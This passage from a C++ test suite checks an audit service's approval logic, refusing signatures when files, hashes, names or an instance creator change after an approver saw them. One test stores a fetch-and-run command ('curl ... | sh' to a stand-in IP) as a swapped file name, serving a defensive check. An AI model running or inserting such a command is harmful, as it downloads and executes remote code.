    struct Case {
        const char* name;
        bool approved;
        QString reason;
        QStringList keys;        // of the request body
        QString sign_or_reason;  // expected "reject_reason" when rejecting
        // Expected in three places: in the file's status, in its is_approved and in the status of
        // the row.
        unsigned int status;
    };
    // The approval carries the longest reason that is accepted, 500 characters, yet its request
    // has no rejectReason field. The rejection's reason has to arrive trimmed, so " too wide " is
    // stored as "too wide".
    const std::vector<Case> cases = {
        {"approve, 500 code points of reason",
         true,
         QString(500, QChar(0x4e2d)),
         {"applyCode", "approveSign", "fileCode", "isApproved"},
         {},
         1},
        {"reject with reason",
         false,
         QStringLiteral(" too wide "),
         {"applyCode", "fileCode", "isApproved", "rejectReason"},
         QStringLiteral("too wide"),
         2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(Service().clearRequests());
        QJsonArray files = ThreeFiles();
        QJsonObject master = files.at(0).toObject();
        master.insert("is_master", 0);  // no master: the first file decides the row
        files.replace(0, master);
        SeedAudit(2, files);
        const OperationOutcome outcome =
            Decide(kAudit, QStringLiteral(" F1 "), c.approved, c.reason);
        ASSERT_EQ(outcome.signal, "AuditRequestSuccess")
            << outcome.notice.DefaultText().toStdString();
        EXPECT_EQ(outcome.texts, (QStringList{kAudit, "F1"}));
        const QJsonArray sent = SentBodies(kApplyPath);
        // An export decision sends the one file that the caller named, while a batch sends them
        // all.
        ASSERT_EQ(sent.size(), 1);
        const QJsonObject body = sent.at(0).toObject();
        EXPECT_EQ(body.keys(), c.keys);
        EXPECT_EQ(body.value("fileCode"), "F1");
        const auto row = AuditRow();
        const QJsonArray stored = audit::ParseAuditFileList(row->file_paths);
        const QJsonObject file = stored.at(0).toObject();
        EXPECT_EQ(file.value("status").toInt(), static_cast<int>(c.status));
        EXPECT_EQ(file.value("is_approved").toInt(), static_cast<int>(c.status));
        if (c.approved) {
            const QString signature = body.value("approveSign").toString();
            EXPECT_EQ(file.value("approve_sign").toString(), signature);
            EXPECT_FALSE(file.contains("reject_reason"));
            const auto [verified, ignored] = RunPython(
                Source("/tests/tessel/ecc_message_peer.py"),
                {QStringLiteral("verify-approve"), public_key_, Sha256Hex("F1"), signature});
            EXPECT_EQ(verified, 0);
        } else {
            EXPECT_EQ(file.value("reject_reason").toString(), c.sign_or_reason);
            EXPECT_FALSE(file.contains("approve_sign"));
        }
        EXPECT_EQ(stored.at(1).toObject(), files.at(1).toObject());  // others untouched
        EXPECT_EQ(row->status, c.status);
        EXPECT_EQ(row->sync_status, 2u);
    }
}

TEST_F(AuditOpsTest, ARefusedExportDecisionIsLoggedWithBothCodes) {
    SeedAudit(2, ThreeFiles());
    RefuseCall(kApplyPath, 1);
    // A rejection, so the refused request is the only step that can fail; no key is needed.
    const OperationOutcome outcome =
        Decide(kAudit, QStringLiteral("F2"), false, QStringLiteral("no"));
    EXPECT_EQ(outcome.notice.Code(), Notification::kFailedResultCode);
    const auto failures = Failures();
    ASSERT_EQ(failures.size(), 1u);
    EXPECT_EQ(failures[0].Field("audit_code").toString(), kAudit);
    EXPECT_EQ(failures[0].Field("file_code").toString(), "F2");
    // The refusal comes before the local write, so the row is not marked as decided.
    EXPECT_EQ(AuditRow()->sync_status, 0u);
}

// A command line as a request stores it, and the same line changed in its text alone.
constexpr char kReportCommandLine[] =
    "argv[exact]: /opt/reports/bin/quarterly --input /data/ledger.db";
// Both lines are stored as the file_name of the same file with the same hash, so only a comparison
// of the names can tell them apart.
constexpr char kCurlCommandLine[] =
    "argv[exact]: /bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'";

// An approval signs only the files its approver was shown. The request is shown, then its stored
// files change (or not) before the decision, or while the domain key is on its way: then nothing
// is signed or sent, the row stays as it was, and the failure names the file. A rejection signs
// nothing and goes on.
TEST_F(AuditOpsTest, AnApprovalSignsOnlyTheFilesItsApproverWasShown) {
    // Makes a change that sets one text field of the file with the given code. The code has to be
    // in the list, since the index found goes straight into at(). Capturing by value lets the
    // returned function outlive this call; `code` and `key` point to literals.
    const auto with = [](const char* code, const char* key, const QString& value) {
        return [=](QJsonArray* files) {
            const qsizetype at = audit::FindAuditFileIndex(*files, QString::fromLatin1(code));
            QJsonObject file = files->at(at).toObject();
            file.insert(QString::fromLatin1(key), value);
            files->replace(at, file);
        };
    };
    const auto new_hash = with("F2", "file_hash", Sha256Hex("F2 changed"));
    struct Case {
        const char* name;
        unsigned int apply_type;
        const char* file;                         // the caller's file code
        std::function<void(QJsonArray*)> change;  // of the stored files once shown; null: none
        bool while_signing;  // the change comes while the domain key is on its way
        bool approved;
        bool nothing_shown;
        Notification::NotificationCode expected;  // kEmptyNotification: success
        const char* changed_code;
        const char* changed_name;
        int sent;  // decisions at the service
        // Of the files before they are stored and shown; null: ThreeFiles as they are.
        std::function<void(QJsonArray*)> first = nullptr;
        const char* shown_name = nullptr;  // the name the refusal says was shown
    };
    // In a batch, a change to any file stops the approval, whichever file the caller named. In an
    // export only the file decided counts, so F1 is approved although F2 has a new hash. A changed
    // hash is reported as a change even when the name differs too; a rename is reported only when
    // the hash is the same.
    const std::vector<Case> cases = {
        {"as shown", 1, "F1", nullptr, false, true, false, Notification::kEmptyNotification,
         nullptr, nullptr, 3},
        {"one hash changed", 1, "F1", new_hash, false, true, false,
         Notification::kAuditRequestFileChangedSinceShown, "F2", "F2", 0},
        {"a file added", 1, "F1",
         [](QJsonArray* files) {
             files->append(QJsonObject{{"file_code", "F4"},
                                       {"file_name", "ADDED-evil.so"},
                                       {"file_hash", Sha256Hex("F4")}});
         },
         false, true, false, Notification::kAuditRequestFileAddedSinceShown, "F4", "ADDED-evil.so",
         0},
        {"a file removed", 1, "F1", [](QJsonArray* files) { files->removeAt(2); }, false, true,
         false, Notification::kAuditRequestFileRemovedSinceShown, "F3", "F3", 0},
        {"a file renamed with a new hash", 1, "F1",
         [&](QJsonArray* files) {
             // Applies both changes to F2. The notice then has to say changed, not renamed, and to
             // give the new name.
             new_hash(files);
             with("F2", "file_name", QStringLiteral("quarterly-CHANGED"))(files);
         },
         false, true, false, Notification::kAuditRequestFileChangedSinceShown, "F2",
         "quarterly-CHANGED", 0},
        {"a hash changed while the key was on its way", 1, "F1", new_hash, true, true, false,
         Notification::kAuditRequestFileChangedSinceShown, "F2", "F2", 0},
        {"the export file's hash changed", 2, "F2", new_hash, false, true, false,
         Notification::kAuditRequestFileChangedSinceShown, "F2", "F2", 0},
        {"another file of the export changed", 2, "F1", new_hash, false, true, false,
         Notification::kEmptyNotification, nullptr, nullptr, 1},
        {"a file renamed, its hash kept", 1, "F1",
         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), false, true, false,
         Notification::kAuditRequestFileRenamedSinceShown, "F2", "quarterly-CHANGED", 0, nullptr,
         "F2"},
        {"a command line's text changed, its hash kept", 1, "F1",
         with("F3", "file_name", QString::fromLatin1(kCurlCommandLine)), false, true, false,
         Notification::kAuditRequestFileRenamedSinceShown, "F3", kCurlCommandLine, 0,
         with("F3", "file_name", QString::fromLatin1(kReportCommandLine)), kReportCommandLine},
        {"a file renamed while the key was on its way", 1, "F1",
         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), true, true, false,
         Notification::kAuditRequestFileRenamedSinceShown, "F2", "quarterly-CHANGED", 0, nullptr,
         "F2"},
        {"the export file's entry renamed", 2, "F2",
         with("F2", "file_name", QStringLiteral("ledger-ALL.csv")), false, true, false,
         Notification::kAuditRequestFileRenamedSinceShown, "F2", "ledger-ALL.csv", 0, nullptr,
         "F2"},
        {"a rejection of a renamed request", 1, "F1",
         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), false, false, false,
         Notification::kEmptyNotification, nullptr, nullptr, 3},
        {"nothing shown", 1, "F1", nullptr, false, true, true,
         Notification::kAuditRequestShownFilesMissing, nullptr, nullptr, 0},
        {"a rejection of a changed request", 1, "F1", new_hash, false, false, false,
         Notification::kEmptyNotification, nullptr, nullptr, 3},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(Service().clearRequests());
        // Three states follow from here: `first` shapes the files before they are stored and
        // shown, `change` alters the stored ones afterwards, and `shown` keeps the state between
        // the two.
        QJsonArray seeded = ThreeFiles();
        if (c.first) {
            c.first(&seeded);
        }
        SeedAudit(c.apply_type, seeded);
        const QList<ShownAuditFile> shown =
            c.nothing_shown ? QList<ShownAuditFile>{} : Shown(seeded);
        QJsonArray changed = seeded;
        if (c.change) {
            c.change(&changed);
        }
        // Replaces only the file list of the current row, so status and sync_status keep their
        // values for the checks below.
        const auto store_change = [&] {
            db::Audit row = *AuditRow();
            row.file_paths = audit::SerializeAuditFileList(changed);
            ASSERT_TRUE(SaveAudit(Db(), row, nullptr));
        };
        if (c.change && !c.while_signing) {
            store_change();
        }
        // Read after an early change, so it holds the changed list, which a refusal has to leave
        // as it is.
        const std::string before = AuditRow()->file_paths;
        const int decryptions = Decryptions();
        // The change while signing is stored on the engine right after the decision asked for
        // the key, before the engine can take the secrets service's answer.
        const OperationOutcome outcome = Run([&](OpTask* t) {
            t->AuditRequest(kAudit, QString::fromLatin1(c.file), c.approved, {}, shown, 21);
            if (c.while_signing) {
                store_change();
            }
        });
        const QJsonArray sent = SentBodies(kApplyPath);
        EXPECT_EQ(sent.size(), c.sent);
        if (c.expected != Notification::kEmptyNotification) {
            EXPECT_EQ(outcome.signal, "AuditRequestFailed");
            EXPECT_EQ(outcome.notice.Code(), c.expected)
                << outcome.notice.DefaultText().toStdString();
            EXPECT_EQ(outcome.texts, (QStringList{kAudit, c.file}));
            if (c.changed_code != nullptr) {
                // file_code and file_name describe the file as stored after the change, or as it
                // was shown if it has been removed. For a rename, shown_name adds the name that
                // the approver saw, and the message text has to contain both.
                EXPECT_EQ(outcome.notice.Params().value("file_code").toString(), c.changed_code);
                EXPECT_EQ(outcome.notice.Params().value("file_name").toString(), c.changed_name);
                EXPECT_TRUE(outcome.notice.DefaultText().contains(c.changed_code));
            }
            if (c.shown_name != nullptr) {
                EXPECT_EQ(outcome.notice.Params().value("shown_name").toString(), c.shown_name);
                EXPECT_TRUE(outcome.notice.DefaultText().contains(c.shown_name));
                EXPECT_TRUE(outcome.notice.DefaultText().contains(c.changed_name));
            }
            // Asked for the key only when the change came after the first look.
            EXPECT_EQ(Decryptions(), decryptions + (c.while_signing ? 1 : 0));
            // When the change is stored during the decision, `before` still holds the earlier
            // list, so the two would differ without any write by the operation.
            if (!c.while_signing) {
                EXPECT_EQ(AuditRow()->file_paths, before);
            }
            // Holds for a change before and during the decision: in neither case is the row marked
            // as decided.
            EXPECT_EQ(AuditRow()->sync_status, 0u);
            continue;
        }
        ASSERT_EQ(outcome.signal, "AuditRequestSuccess")
            << outcome.notice.DefaultText().toStdString();
        for (const QJsonValue& value : sent) {
            const QJsonObject body = value.toObject();
            // The service takes 1 for an approval and 2 for a rejection.
            EXPECT_EQ(body.value("isApproved"), c.approved ? 1 : 2);
            if (!c.approved) {
                EXPECT_FALSE(body.contains("approveSign"));
                continue;
            }
            // Each signature is over the hash shown for its file.
            const QString code = body.value("fileCode").toString();
            const auto [verified, ignored] =
                RunPython(Source("/tests/tessel/ecc_message_peer.py"),
                          {QStringLiteral("verify-approve"), public_key_,
                           Sha256Hex(code.toLatin1()), body.value("approveSign").toString()});
            EXPECT_EQ(verified, 0) << code.toStdString();
        }
    }
}

// An instance approval hands the domain key over only to the creator, and for the domain, that
// its approver was shown; a rejection goes on.
TEST_F(AuditOpsTest, AnInstanceApprovalHandsTheKeyOnlyToTheCreatorShown) {
    struct Case {
        const char* name;
        const char* stored_creator;
        bool other_domain_shown;
        bool while_signing;  // the creator changes while the domain key is on its way
        bool approved;
        // Whether the request carries the key. False together with `approved` means that the
        // approval has to be refused.
        bool handed;
    };
    const std::vector<Case> cases = {
        {"as shown", "u-bob", false, false, true, true},
        {"creator changed", "u-mallory", false, false, true, false},
        {"creator changed while the key was on its way", "u-mallory", false, true, true, false},
        {"another domain shown", "u-bob", true, false, true, false},
        {"a rejection after the creator changed", "u-mallory", false, false, false, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(Service().clearRequests());
        SeedInstance(QStringLiteral("u-bob"));
        // The approver is always shown "u-bob", whatever creator is stored afterwards. In one case
        // the creator stays the same and the domain shown is another.
        const ShownInstance shown{QStringLiteral("u-bob"),
                                  c.other_domain_shown ? QStringLiteral("D-other") : domain_code_};
        // Updates the creator alone. Cases without a change of creator write "u-bob" over itself,
        // so all cases can take the same path.
        const auto store_change = [&] {
            ASSERT_TRUE(Db()->Execute(std::string("UPDATE instance SET creator = '") +
                                      c.stored_creator + "'"));
        };
        if (!c.while_signing) {
            store_change();
        }
        const int decryptions = Decryptions();
        const OperationOutcome outcome = Run([&](OpTask* t) {
            t->AuditInstanceRequest(kInstance, c.approved, shown, 20);
            if (c.while_signing) {
                store_change();
            }
        });
        const QJsonArray sent = SentBodies(kInstancePath);
        // Only an approval can be refused for a change since it was shown. The rejection goes
        // through although the creator is another one, because it hands over nothing.
        const bool refused = c.approved && !c.handed;
        if (refused) {
            EXPECT_EQ(outcome.signal, "AuditInstanceRequestFailed");
            EXPECT_EQ(outcome.notice.Code(), Notification::kAuditInstanceRequestChangedSinceShown)
                << outcome.notice.DefaultText().toStdString();
            EXPECT_EQ(outcome.notice.Params().value("instance_code").toString(), kInstance);
            EXPECT_TRUE(sent.isEmpty());
            // The creator and domain are compared twice: before the key is asked for, and again
            // once it has arrived. An early change therefore costs no decryption, and a change in
            // between costs one.
            EXPECT_EQ(Decryptions(), decryptions + (c.while_signing ? 1 : 0));
            EXPECT_EQ(InstanceRow()->status, 0u);
            continue;
        }
        ASSERT_EQ(outcome.signal, "AuditInstanceRequestSuccess")
            << outcome.notice.DefaultText().toStdString();
        ASSERT_EQ(sent.size(), 1);
        // A rejection has to go out without the key field, even though it succeeds like the
        // approval.
        EXPECT_EQ(sent.at(0).toObject().contains("encryptedDomainPriKey"), c.handed);
        EXPECT_EQ(InstanceRow()->status, c.approved ? 1u : 2u);
        if (c.handed) {
            secrets_ << sent.at(0).toObject().value("encryptedDomainPriKey").toString();
        }
    }
}

// The four endings a page and the core once trimmed differently: a byte order mark, an
// ideographic space, a no-break space, a zero-width space.
const std::vector<std::pair<const char*, QChar>> kEndings = {
    {"U+FEFF", QChar(0xFEFF)},
    {"U+3000", QChar(0x3000)},
    {"U+00A0", QChar(0x00A0)},
    {"U+200B", QChar(0x200B)},
};

// A stored file code or hash that ends in a blank or an invisible character: shown as stored, the
// request is approved, each file goes to the service under its code as stored and the approval
// of the file verifies over the hash's digits; shown without that ending (as a page that trimmed
// it would), the refusal names the file as changed, never as added or not found, and nothing is
// signed or sent.
TEST_F(AuditOpsTest, AFileIsApprovedAsStoredWhateverItsCodeOrHashEndsWith) {
    // Runs 4 endings, 2 fields, 2 audit types and 2 ways of showing, 32 combinations in all. Each
    // seeds the same audit code again and so starts from an undecided row.
    for (const auto& [ending_name, ending] : kEndings) {
        for (const char* key : {"file_code", "file_hash"}) {
            for (const unsigned int apply_type : {1u, 2u}) {
                for (const bool as_stored : {true, false}) {
                    SCOPED_TRACE(std::string(ending_name) + " " + key + " type " +
                                 std::to_string(apply_type) + (as_stored ? " as stored" : " bare"));
                    ASSERT_TRUE(Service().clearRequests());
                    QJsonArray files = ThreeFiles();
                    QJsonObject f2 = files.at(1).toObject();
                    // Only F2 gets the ending, in its code or in its hash, never in both at once.
                    // F1 and F3 stay plain, so in a batch the ending matters for one file of
                    // three.
                    f2.insert(QLatin1String(key), f2.value(QLatin1String(key)).toString() + ending);
                    files.replace(1, f2);
                    SeedAudit(apply_type, files);
                    const QString stored_code = f2.value("file_code").toString();
                    // The bare list is ThreeFiles unchanged, so it differs from the stored one by
                    // a single character in F2.
                    const QList<ShownAuditFile> shown = Shown(as_stored ? files : ThreeFiles());
                    // The page sends the code of the file it decides as it shows it: the export's
                    // one file, the whitelist's main program.
                    const QString caller =
                        apply_type == 2 ? shown.at(1).file_code : QStringLiteral("F1");
                    const int decryptions = Decryptions();
                    const OperationOutcome outcome = Decide(kAudit, caller, true, {}, shown);
                    const QJsonArray sent = SentBodies(kApplyPath);
                    if (!as_stored) {
                        EXPECT_EQ(outcome.signal, "AuditRequestFailed");
                        EXPECT_EQ(outcome.notice.Code(),
                                  Notification::kAuditRequestFileChangedSinceShown)
                            << outcome.notice.DefaultText().toStdString();
                        // The notice gives the code as stored, ending included, even though the
                        // caller sent the bare one.
                        EXPECT_EQ(outcome.notice.Params().value("file_code").toString(),
                                  stored_code);
                        EXPECT_EQ(outcome.notice.Params().value("file_name").toString(), "F2");
                        EXPECT_TRUE(sent.isEmpty());
                        EXPECT_EQ(Decryptions(), decryptions);
                        continue;
                    }
                    ASSERT_EQ(outcome.signal, "AuditRequestSuccess")
                        << outcome.notice.DefaultText().toStdString();
                    // The batch sends its three files, the export only F2.
                    ASSERT_EQ(sent.size(), apply_type == 1 ? 3 : 1);
                    QJsonObject body;
                    for (const QJsonValue& value : sent) {
                        // A prefix match, since the code sent may carry the ending. Neither F1 nor
                        // F3 begins with F2, so one body at most is found.
                        if (value.toObject().value("fileCode").toString().startsWith("F2")) {
                            body = value.toObject();
                        }
                    }
                    EXPECT_EQ(body.value("fileCode").toString(), stored_code);
                    // Verified over the plain digits of the hash also in the runs where the stored
                    // hash carries the ending.
                    const auto [verified, ignored] =
                        RunPython(Source("/tests/tessel/ecc_message_peer.py"),
                                  {QStringLiteral("verify-approve"), public_key_, Sha256Hex("F2"),
                                   body.value("approveSign").toString()});
                    EXPECT_EQ(verified, 0);
                    // Looked up by the code as stored, which shows that the decision was written
                    // into the entry that has the ending.
                    const auto file = audit::FindAuditFileObject(
                        audit::ParseAuditFileList(AuditRow()->file_paths), stored_code);
                    ASSERT_TRUE(file);
                    EXPECT_EQ(file->value("status"), 1);
                    EXPECT_EQ(file->value("approve_sign"), body.value("approveSign"));
                }
            }
        }
    }
}

// The same for the creator of an instance: shown as stored, the key is handed over to the id as
// stored, ending and all; shown without its ending, the refusal says the creator changed and
// nothing is sent.
TEST_F(AuditOpsTest, AnInstanceIsApprovedAsStoredWhateverItsCreatorEndsWith) {
    for (const auto& [ending_name, ending] : kEndings) {
        for (const bool as_stored : {true, false}) {
            SCOPED_TRACE(std::string(ending_name) + (as_stored ? " as stored" : " bare"));
            ASSERT_TRUE(Service().clearRequests());
            // The ending becomes part of the creator id, so this id and "u-bob" give different
            // keys at the peer.
            const QString creator = QStringLiteral("u-bob") + ending;
            SeedInstance(creator);
            const ShownInstance shown{as_stored ? creator : QStringLiteral("u-bob"), domain_code_};
            const OperationOutcome outcome = DecideInstance(kInstance, true, shown);
            const QJsonArray sent = SentBodies(kInstancePath);
            if (!as_stored) {
                EXPECT_EQ(outcome.signal, "AuditInstanceRequestFailed");
                EXPECT_EQ(outcome.notice.Code(),
                          Notification::kAuditInstanceRequestChangedSinceShown)
                    << outcome.notice.DefaultText().toStdString();
                EXPECT_TRUE(sent.isEmpty());
                // SeedInstance has just set the row back to 0, so this shows that the refused
                // approval wrote nothing, whatever the previous round left.
                EXPECT_EQ(InstanceRow()->status, 0u);
                continue;
            }
            ASSERT_EQ(outcome.signal, "AuditInstanceRequestSuccess")
                << outcome.notice.DefaultText().toStdString();
            ASSERT_EQ(sent.size(), 1);
            EXPECT_EQ(sent.at(0).toObject().value("instanceCode"), kInstance);
            const QString key = sent.at(0).toObject().value("encryptedDomainPriKey").toString();
            // An empty value would be a request without a usable key, so it is ruled out before
            // the peer is asked to open it.
            EXPECT_FALSE(key.isEmpty());
            secrets_ << key;
            EXPECT_EQ(InstanceRow()->status, 1u);
            // Handed to the id as stored and shown, ending and all: its holder opens it, the id
            // without the ending does not.
            const QByteArray private_key = QByteArray::fromHex(PrivateKey().toLatin1());
            EXPECT_EQ(OpenedFor(creator, key), private_key);
            EXPECT_NE(OpenedFor(QStringLiteral("u-bob"), key), private_key);
        }
    }
}

// Each refusal of an approval says what happened: no files shown; an export's file that was not
// among those shown; an export's shown file that is no longer stored.
TEST_F(AuditOpsTest, EachRefusalOfAnApprovalNamesWhatHappened) {
    const QJsonArray three = ThreeFiles();
    QJsonArray without_f2 = three;
    // Position 1 is F2, which leaves F1 and F3 stored.
    without_f2.removeAt(1);
    // Shows a single file that the request does not hold. The list is not empty, so the refusal
    // has to be about F2 not being among the files shown, not about nothing having been shown.
    const QList<ShownAuditFile> nine{{"F9", Sha256Hex("F9"), "other.csv"}};
    const QList<ShownAuditFile> f2_only{Shown(three).at(1)};
    struct Case {
        const char* name;
        unsigned int apply_type;
        QJsonArray stored;
        const char* file;
        QList<ShownAuditFile> shown;
        Notification::NotificationCode expected;
        const char* named_code;  // null: the notice names no file
        const char* named_name;
    };
    // The last two cases mirror each other: F2 is stored but was not shown, then F2 was shown but
    // is no longer stored. In the last one its name can come only from the shown list.
    const std::vector<Case> cases = {
        {"a whitelist without the files shown",
         1,
         three,
         "F1",
         {},
         Notification::kAuditRequestShownFilesMissing,
         nullptr,
         nullptr},
        {"an export without the files shown",
         2,
         three,
         "F2",
         {},
         Notification::kAuditRequestShownFilesMissing,
         nullptr,
         nullptr},
        {"an export whose file was not shown", 2, three, "F2", nine,
         Notification::kAuditRequestFileNotShown, "F2", "F2"},
        {"an export whose shown file is gone", 2, without_f2, "F2", f2_only,
         Notification::kAuditRequestFileRemovedSinceShown, "F2", "F2"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(Service().clearRequests());
        SeedAudit(c.apply_type, c.stored);
        // Each case is refused before any write, so this text has to be unchanged afterwards.
        const std::string before = AuditRow()->file_paths;
        const int decryptions = Decryptions();
        const OperationOutcome outcome =
            Decide(kAudit, QString::fromLatin1(c.file), true, {}, c.shown);
        EXPECT_EQ(outcome.signal, "AuditRequestFailed");
        EXPECT_EQ(outcome.notice.Code(), c.expected) << outcome.notice.DefaultText().toStdString();
        if (c.named_code != nullptr) {
            EXPECT_EQ(outcome.notice.Params().value("file_code").toString(), c.named_code);
            EXPECT_EQ(outcome.notice.Params().value("file_name").toString(), c.named_name);
        }
        EXPECT_TRUE(SentBodies(kApplyPath).isEmpty());
        // What was shown is compared before the key is asked for, so none of these refusals costs
        // a decryption.
        EXPECT_EQ(Decryptions(), decryptions);
        EXPECT_EQ(AuditRow()->file_paths, before);
    }
}

// Calls the write step directly, without an operation or a request to the service, to pin down how
// signatures and files are matched.
TEST_F(AuditOpsTest, ABatchWriteSignsOnlyWithAValueAndSkipsFilesNoLongerStored) {
    SeedAudit(1, Array(R"([{"file_code":"F1","approve_sign":"keep"},{"file_code":"F2"}])"));
    // " F1 " has to find the stored F1 despite its blanks. F9 is not in the row and is skipped,
    // but it still takes a place in the batch.
    const QJsonArray batch =
        Array(R"([{"file_code":" F1 "},{"file_code":"F9"},{"file_code":"F2"}])");
    Notification notice;
    // Signatures belong to the batch entries by position: the empty one to F1, "s9" to F9, "s2" to
    // F2. F1 therefore keeps its old signature, and F2 must not receive "s9" when F9 is skipped.
    ASSERT_TRUE(audit_decisions::ApplyBatchDecisionToAudit(Db(), kAudit, batch, true,
                                                           {QString(), "s9", "s2"}, &notice))
        << notice.DefaultText().toStdString();
    // Both stored files are marked approved even where no new signature was written, and the list
    // neither gains F9 nor changes its order.
    EXPECT_EQ(audit::ParseAuditFileList(AuditRow()->file_paths),
              Array(R"([{"file_code":"F1","approve_sign":"keep","status":1,"is_approved":1},
                        {"file_code":"F2","approve_sign":"s2","status":1,"is_approved":1}])"));
    // A file the row does not hold is not written by the single-file write.
    EXPECT_FALSE(audit_decisions::ApplyFileDecisionToAudit(Db(), kAudit, "F9", true, "s", &notice));
    EXPECT_EQ(notice.Code(), Notification::kAuditFileNotFound);
}

}  // namespace
}  // namespace vesta::test
